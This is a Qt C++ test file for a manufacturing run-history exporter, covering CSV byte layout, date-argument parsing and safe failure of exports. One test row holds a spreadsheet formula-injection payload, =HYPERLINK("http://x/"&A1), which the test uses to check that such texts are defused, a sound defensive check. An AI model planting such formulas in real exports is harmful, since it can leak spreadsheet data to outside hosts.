// The CSV of the run history: its exact bytes, texts that read as formulas made text, the
// --since values taken, and an export that fails leaving the file it would have replaced as
// it was.
#include "history/export_command.h"
#include "history/history_export.h"
#include "history/history_store.h"

#include "file_bytes.h"

#include <QTemporaryDir>
#include <QTest>

using namespace tolvar;
using tolvar::testing::file_bytes;

namespace {

// The sample run that csv_bytes varies and the export test stores. Its UTC times come out in the
// expected rows at +09:00, so 00:00:01 reads 09:00:01+09:00, and the 125 ms of the end are dropped
// there.
RunRecord bracket_run() {
    RunRecord a;
    a.program = 512;
    a.product_name = QString::fromUtf8("ブラケット");
    a.line = "P300";
    a.started = QDateTime(QDate(2026, 12, 21), QTime(0, 0, 1), Qt::UTC);
    a.ended = QDateTime(QDate(2026, 12, 21), QTime(0, 0, 43, 125), Qt::UTC);
    // The two wall times lie 42.125 s apart, so the expected 42.124 shows which of the two the CSV
    // takes.
    a.duration_ms = 42124; // the monotonic clock's, not the wall clock's difference
    a.result = RunResult::ok;
    a.checkpoints = {1, 2, 3};
    return a;
}

// Replaces what the file held. The bytes are on disk on return, since `f` closes as it goes out of
// scope. A failed open is recorded as a test failure, but QVERIFY returns from this helper only,
// so the caller goes on.
void write_file(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

} // namespace

// Qt Test runs a slot with a `_data` partner once for each row, and the QCOMPARE or QVERIFY that
// fails ends that row only.
class TestHistoryExport : public QObject {
    Q_OBJECT

private slots:
    void csv_bytes() {
        const RunRecord a = bracket_run();
        RunRecord b = a;
        b.program = 7;
        // Comma, quotes and line break each call for a quoted field. The inner quotes are doubled,
        // and the break stays a bare \n although rows end in \r\n.
        b.product_name = "Cover, \"big\"\nrev 2";
        b.line = "";
        b.started = a.started->addSecs(3600);
        b.ended = *b.started;
        // A duration of zero is written 0.000, unlike the absent one of `c`, which leaves its
        // field empty.
        b.duration_ms = 0;
        b.result = RunResult::ng;
        b.checkpoints = {};
        RunRecord c = a; // under way when the station first saw it, replaced before its verdict
        // An unknown start gives an empty field, hence the two commas after P300 in the last row;
        // the end is still written.
        c.started.reset();
        c.duration_ms.reset();
        c.result = RunResult::verdict_not_seen;
        c.checkpoints = {1};
        // Compared as bytes, so the leading UTF-8 byte order mark and the three bytes of each
        // katakana letter count too.
        const QByteArray expected =
            "\xEF\xBB\xBF"
            "program,product_name,line,started,ended,duration_s,result,checkpoints\r\n"
            "512,\xE3\x83\x96\xE3\x83\xA9\xE3\x82\xB1\xE3\x83\x83\xE3\x83\x88,P300,"
            "2026-12-21T09:00:01+09:00,2026-12-21T09:00:43+09:00,42.124,OK,1 2 3\r\n"
            "7,\"Cover, \"\"big\"\"\nrev 2\",,2026-12-21T10:00:01+09:00,"
            "2026-12-21T10:00:01+09:00,0.000,NG,\r\n"
            "512,\xE3\x83\x96\xE3\x83\xA9\xE3\x82\xB1\xE3\x83\x83\xE3\x83\x88,P300,,"
            "2026-12-21T09:00:43+09:00,,verdict not seen,1\r\n";
        QCOMPARE(history_csv({a, b, c}), expected);
    }

    // What a spreadsheet would evaluate becomes text with a leading apostrophe; the rest is
    // as it was.
    void formula_like_texts_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("field");
        // Both rules meet here: the apostrophe goes in front of the text first, then the whole is
        // quoted and its quotes doubled, so the apostrophe stands inside the quotes.
        QTest::newRow("=") << "=HYPERLINK(\"http://x/\"&A1)"
                           << "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"";
        QTest::newRow("+") << "+1"
                           << "'+1";
        // The first character alone decides: this is no formula, yet it gets the apostrophe.
        QTest::newRow("-") << "-5 mm"
                           << "'-5 mm";
        QTest::newRow("@") << "@SUM(A1)"
                           << "'@SUM(A1)";
        QTest::newRow("tab") << "\tx"
                             << "'\tx";
        // A carriage return also needs quoting, which the tab above does not.
        QTest::newRow("carriage return") << "\rx"
                                         << "\"'\rx\"";
        QTest::newRow("inside") << "a=b+c"
                                << "a=b+c";
        // An apostrophe already there is not doubled.
        QTest::newRow("apostrophe") << "'quoted"
                                    << "'quoted";
        QTest::newRow("empty") << ""
                               << "";
    }
    void formula_like_texts() {
        QFETCH(QString, text);
        QFETCH(QString, field);
        QCOMPARE(csv_field(text), field);
    }

    void since_values_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QDateTime>("since"); // invalid: refused
        // A day alone means its midnight, in local time as QDateTime takes it without a zone.
        QTest::newRow("day") << "2026-12-21" << QDateTime(QDate(2026, 12, 21), QTime(0, 0));
        QTest::newRow("minute") << "2026-12-21T14:02"
                                << QDateTime(QDate(2026, 12, 21), QTime(14, 2));
        QTest::newRow("second") << "2026-12-21T14:02:11"
                                << QDateTime(QDate(2026, 12, 21), QTime(14, 2, 11));
        // Well formed, but no date of the calendar: it must be refused, not rolled over into
        // March.
        QTest::newRow("no such day") << "2026-02-30" << QDateTime();
        QTest::newRow("words") << "yesterday" << QDateTime();
        QTest::newRow("empty") << "" << QDateTime();
    }

    void since_values() {
        QFETCH(QString, text);
        QFETCH(QDateTime, since);
        const std::optional<QDateTime> parsed = parse_since(text);
        // Stops the row when only one side has a value, so the comparison below never meets an
        // invalid expected time.
        QCOMPARE(parsed.has_value(), since.isValid());
        if (parsed)
            QCOMPARE(*parsed, since);
    }

    void export_arguments_data() {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QString>("target"); // empty: refused
        QTest::newRow("file") << QStringList{"--export-history", "a.csv"} << "a.csv";
        QTest::newRow("stdout, since first")
            << QStringList{"--since", "2026-12-21", "--export-history", "-"} << "-";
        QTest::newRow("no file") << QStringList{"--export-history"} << "";
        // A repeated option is refused; neither the first nor the last file wins.
        QTest::newRow("twice") << QStringList{"--export-history", "a", "--export-history", "b"}
                               << "";
        // One bad value refuses the whole command, although the target is good.
        QTest::newRow("bad since") << QStringList{"--export-history", "a", "--since", "soon"} << "";
        QTest::newRow("other") << QStringList{"--export-history", "a", "--check"} << "";
    }
    void export_arguments() {
        QFETCH(QStringList, arguments);
        QFETCH(QString, target);
        const auto parsed = parse_export_arguments(arguments);
        // Null when the parser returned its other alternative. The null QString then used equals
        // the empty target of the refused rows.
        const auto* request = std::get_if<ExportRequest>(&parsed);
        QCOMPARE(request ? request->target : QString(), target);
    }

    void failed_exports_leave_the_file_data() {
        QTest::addColumn<QString>("target");
        // The rows differ in the name's ending alone, which is what selects CSV or workbook.
        QTest::newRow("csv") << "shift.csv";
        QTest::newRow("workbook") << "shift.xlsx";
    }
    void failed_exports_leave_the_file() {
        QFETCH(QString, target);
        QTemporaryDir dir;
        const QString file = dir.filePath(target);
        write_file(file, "kept\n");

        // First failure: there is no database to read. The target's bytes are checked once, after
        // the second failure, and so cover both.
        ExportResult missing = export_history(dir.filePath("none.sqlite"), file, std::nullopt);
        QVERIFY(!missing.ok);
        QVERIFY(missing.message.startsWith("No run history at "));

        const QString broken = dir.filePath("broken.sqlite");
        // The file exists but is no SQLite database; it too must come through the attempt
        // unchanged.
        write_file(broken, QByteArray(4096, 'z'));
        ExportResult unreadable = export_history(broken, file, std::nullopt);
        QVERIFY(!unreadable.ok);
        QVERIFY2(unreadable.message.contains("could not be read"), qPrintable(unreadable.message));
        QCOMPARE(file_bytes(file), QByteArray("kept\n"));
        QCOMPARE(file_bytes(broken), QByteArray(4096, 'z'));

        const QString good = dir.filePath("good.sqlite");
        {
            // The block ends the store's life before the export opens the same database.
            HistoryStore store;
            QVERIFY(store.open(good));
            QVERIFY(store.append(bracket_run()));
        }
        // The database is readable now, so only the writing side can fail: the folder does not
        // exist and must not be made.
        ExportResult nowhere =
            export_history(good, dir.filePath("no/such/folder/" + target), std::nullopt);
        QVERIFY(!nowhere.ok);
        QVERIFY2(nowhere.message.contains("could not be written"), qPrintable(nowhere.message));

        // The same target can be replaced once nothing is wrong, so the failures above were not
        // due to the target itself.
        ExportResult done = export_history(good, file, std::nullopt);
        QVERIFY2(done.ok, qPrintable(done.message));
        QCOMPARE(done.runs, 1);
        QVERIFY(file_bytes(file) != "kept\n");
        // The CSV must equal the one made straight from the record, which shows that the exported
        // fields survive being stored and read back.
        if (target.endsWith(".csv"))
            QCOMPARE(file_bytes(file), history_csv({bracket_run()}));
        else
            QVERIFY(file_bytes(file).startsWith("PK")); // a zip archive
        // No scratch file of the workbook is left.
        QCOMPARE(QDir(dir.path()).entryList({".*"}, QDir::Files | QDir::Hidden), QStringList());
    }
};

QTEST_GUILESS_MAIN(TestHistoryExport)
#include "test_history_export.moc"
